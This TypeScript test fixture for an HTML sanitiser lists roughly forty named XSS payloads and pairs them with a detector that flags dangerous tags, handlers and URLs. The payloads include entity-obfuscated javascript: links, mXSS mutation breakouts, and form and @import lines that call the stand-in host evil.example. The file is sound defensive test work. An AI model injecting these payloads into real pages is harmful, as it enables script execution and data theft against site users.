/** Markup that must never survive sanitising, shared by the happy-dom and the Chromium runs. */
export const XSS_PAYLOADS: [name: string, payload: string][] = [
  ['script element', '<p>a</p><script>alert(1)</script>'],
  ['script in mixed case', '<ScRiPt>alert(1)</sCrIpT>'],
  ['img onerror', '<img src=x onerror=alert(1)>'],
  ['img onerror with a good source', '<img src="/static/a.png" onerror="alert(1)">'],
  ['svg onload', '<svg onload=alert(1)>'],
  ['script inside svg', '<svg><script>alert(1)</script></svg>'],
  ['body onload', '<body onload=alert(1)>'],
  ['details ontoggle', '<details open ontoggle=alert(1)>x</details>'],
  ['handler on an allowed link', '<a href="https://example.com" onclick="alert(1)">x</a>'],
  ['javascript: href', '<a href="javascript:alert(1)">x</a>'],
  ['javascript: href in mixed case', '<a href="JaVaScRiPt:alert(1)">x</a>'],
  ['javascript: href with leading blanks', '<a href="   javascript:alert(1)">x</a>'],
  ['javascript: href with a tab entity', '<a href="java&#x09;script:alert(1)">x</a>'],
  ['javascript: href with a newline entity', '<a href="jav&#x0A;ascript:alert(1)">x</a>'],
  [
    'javascript: href as decimal entities',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
  ],
  [
    'javascript: href as zero-padded entities',
    '<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058alert(1)">x</a>',
  ],
  ['javascript: href with a hex entity', '<a href="&#x6A;avascript:alert(1)">x</a>'],
  ['javascript: href with a named colon', '<a href="javascript&colon;alert(1)">x</a>'],
  ['vbscript: href', '<a href="vbscript:msgbox(1)">x</a>'],
  ['data: href', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['data: picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
  ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['iframe javascript: src', '<iframe src="javascript:alert(1)"></iframe>'],
  ['style expression', '<div style="width: expression(alert(1))">x</div>'],
  ['style url', '<div style="background: url(javascript:alert(1))">x</div>'],
  ['style with escapes', '<div style="color: red; width: e\\78 pression(alert(1))">x</div>'],
  ['style element', '<style>@import "https://evil.example/x.css"; * { color: red }</style><p>x</p>'],
  [
    'form',
    '<form action="https://evil.example"><input name="x"><button formaction="javascript:alert(1)">go</button></form>',
  ],
  ['object', '<object data="javascript:alert(1)"></object>'],
  ['embed', '<embed src="https://evil.example/x.swf">'],
  ['base', '<base href="javascript:/">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ['link element', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['template content', '<template><script>alert(1)</script></template>'],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
  ['svg style mutation', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  ['math mglyph mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  [
    'nested form mutation',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  ],
  ['comment breakout', '<!--<img src="--><img src=x onerror=alert(1)//">'],
  ['textarea breakout', '<textarea><img src=x onerror=alert(1)></textarea>'],
  ['srcset', '<img src="/a.png" srcset="javascript:alert(1) 1x">'],
]

const ALLOWED = new Set(
  'p br strong b em i u s span div ul ol li h1 h2 h3 h4 h5 h6 blockquote table caption colgroup col thead tbody tfoot tr th td img a'.split(
    ' ',
  ),
)

function elementDangers(element: Element, found: string[]): void {
  const tag = element.tagName.toLowerCase()
  if (!ALLOWED.has(tag) && tag !== 'body') found.push(`<${tag}>`)
  for (const { name, value } of Array.from(element.attributes)) {
    if (name.startsWith('on')) found.push(`${tag}[${name}]`)
    if (name === 'srcdoc' || name === 'srcset' || name === 'formaction') found.push(`${tag}[${name}]`)
    if (name === 'href' && !/^https?:\/\//i.test(value)) found.push(`${tag}[href=${value}]`)
    if (name === 'src' && !/^(?:https?:\/\/|\/(?![/\\]))/i.test(value)) found.push(`${tag}[src=${value}]`)
    if (name === 'style' && /url|expression|javascript|behavior|binding|position|\\/i.test(value))
      found.push(`${tag}[style=${value}]`)
    if (/javascript:|vbscript:|data:/i.test(value)) found.push(`${tag}[${name}=${value}]`)
  }
}

/**
 * Everything in `html` that could run or lead elsewhere, once a browser has parsed it both the way
 * v-html does (into an element) and as a whole page.
 */
export function dangers(html: string): string[] {
  const found: string[] = []
  const holder = document.createElement('template')
  holder.innerHTML = html
  for (const element of Array.from(holder.content.querySelectorAll('*'))) elementDangers(element, found)
  const page = new DOMParser().parseFromString(html, 'text/html')
  for (const element of [page.body, ...Array.from(page.body.querySelectorAll('*'))])
    elementDangers(element, found)
  return found
}
